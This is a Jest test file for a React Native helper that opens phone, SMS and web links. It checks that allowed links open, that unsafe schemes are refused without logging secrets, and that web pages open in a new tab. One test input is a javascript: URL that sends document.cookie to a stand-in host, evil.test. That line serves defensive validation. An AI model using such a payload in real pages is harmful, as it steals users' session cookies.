import { Linking } from 'react-native';

import { logger } from '../../logger';
import { openLink, openPhoneCall, openTextMessage } from '..';

describe('opening links on a phone', () => {
  beforeEach(() => {
    jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
  });
  afterEach(() => jest.restoreAllMocks());

  it('hands an allowed address to the platform and refuses others silently, logging no query', () => {
    const warn = jest.spyOn(logger, 'warn').mockImplementation(() => undefined);
    expect(openPhoneCall('+12145550123')).toBe(true);
    expect(openTextMessage('+12145550123')).toBe(true);
    expect(openLink('javascript:fetch("https://evil.test?c="+document.cookie)')).toBe(false);
    expect(openLink('intent://x?secret=1#Intent;end')).toBe(false);

    expect(jest.mocked(Linking.openURL).mock.calls).toEqual([['tel:+12145550123'], ['sms:+12145550123']]);
    const logged = warn.mock.calls.map((call) => String(call[0]));
    expect(logged).toHaveLength(2);
    expect(logged.join('\n')).not.toMatch(/secret|cookie/);
  });

  it('logs, and never raises, when no app takes the address', async () => {
    jest.mocked(Linking.openURL).mockRejectedValue(new Error('no dialler'));
    const warned = new Promise<unknown[]>((resolve) =>
      jest.spyOn(logger, 'warn').mockImplementation((...args) => resolve(args)),
    );
    expect(openPhoneCall('+12145550123')).toBe(true);
    const [message] = await warned;
    expect(message).toBe('No app opened tel:+12145550123');
  });
});

describe('opening links in a browser', () => {
  const { urlOpener, OPENED_LINKS_KEY } = jest.requireActual<typeof import('../urlOpener.web')>('../urlOpener.web');

  it('records every address in the window list and opens only web pages, in a new tab', () => {
    const open = jest.fn();
    Object.assign(window, { open });
    urlOpener.open({ scheme: 'tel', url: 'tel:+12145550123' });
    urlOpener.open({ scheme: 'https', url: 'https://tavro.test/help' });
    urlOpener.open({ scheme: 'sms', url: 'sms:+12145550123' });
    expect(window[OPENED_LINKS_KEY]).toEqual(['tel:+12145550123', 'https://tavro.test/help', 'sms:+12145550123']);
    expect(open.mock.calls).toEqual([['https://tavro.test/help', '_blank', 'noopener,noreferrer']]);
  });
});
